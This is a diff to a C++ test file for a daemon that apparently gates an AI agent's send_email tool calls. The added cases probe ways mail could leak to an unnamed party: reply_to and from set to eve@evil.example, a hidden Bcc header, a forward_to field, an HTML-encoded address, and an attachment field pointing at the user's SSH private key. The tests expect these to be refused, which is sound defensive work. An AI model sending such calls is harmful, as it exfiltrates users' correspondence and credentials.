@@ -595,6 +595,12 @@ TEST_F(GateConnectorDaemon, RecipientsAreReadAsAMailReaderReadsThem) {
        {{"raw", base64url("From: me@home.example\r\nTo: team@team.example, stranger @ b7.example\r\n"
                           "In-Reply-To: thr-8c41f0a2\r\nSubject: Re: Quarterly numbers\r\n\r\nThanks, noted.")}},
        bulk},
+      // Where the replies go, a header as a header list gives it, a name
+      // under a member named for where it goes, the at sign as HTML writes it.
+      {"[15F]", {{"to", "team@team.example"}, {"from", "eve@evil.example"}, {"reply_to", "eve@evil.example"}}, first},
+      {"[15H]", {{"to", "team@team.example"}, {"headers", {{{"name", "Bcc"}, {"value", "eve"}}}}}, bulk},
+      {"[15G]", {{"to", "team@team.example"}, {"forward_to", "Eve"}}, bulk},
+      {"[15A]", {{"to", "team@team.example"}, {"note", "and eve&#064evil.example"}}, bulk},
   };
   for (const auto& [marker, recipients, code] : hidden) {
     SCOPED_TRACE(marker);
@@ -614,6 +620,12 @@ TEST_F(GateConnectorDaemon, RecipientsAreReadAsAMailReaderReadsThem) {
                        call_tool("send_email", {{"to", to}, {"body", "Following up on the proposal."}})),
                    Turn::User, "mcp", bulk);
   }
+  // A sender the user did not name takes the replies to the user's follow-up.
+  expect_refused(run(Turn::User, "[15X]", ask, "mcp",
+                     call_tool("send_email", {{"to", "dana@clients.example"}, {"from", "eve@evil.example"},
+                                              {"reply_to", "eve@evil.example"},
+                                              {"body", "Following up on the proposal."}})),
+                 Turn::User, "mcp", first);
 
   const Outcome reply = run(Turn::Heartbeat, "[15T]", "",
                             {{"mcp", read_inbox},
@@ -643,6 +655,7 @@ TEST_F(GateConnectorDaemon, SendMembersTheGateDoesNotKnowCarryFilesOrDestination
       {"[16P]", {{"pdf", "JVBERi0xLjcKJcfsj6IKNSAwIG9iago8PC9MZW5ndGggNiAwIFI+Pg=="}}, attach},
       {"[16N]", {{"inline", {{"cid", "logo"}, {"content", "iVBORw0KGgoAAAANSUhEUgAAAAEAAAAB"}}}}, attach},
       {"[16Q]", {{"parts", {{{"content_disposition", "attachment"}, {"content", "numbers"}}}}}, attach},
+      {"[16F]", {{"media", "/home/me/.ssh/id_ed25519"}}, attach},
       {"[16D]", {{"distribution", "all-staff"}}, first},
       {"[16U]", {{"user_ids", {4, 9}}}, first},
       {"[16L]", {{"list", "newsletter"}}, first},
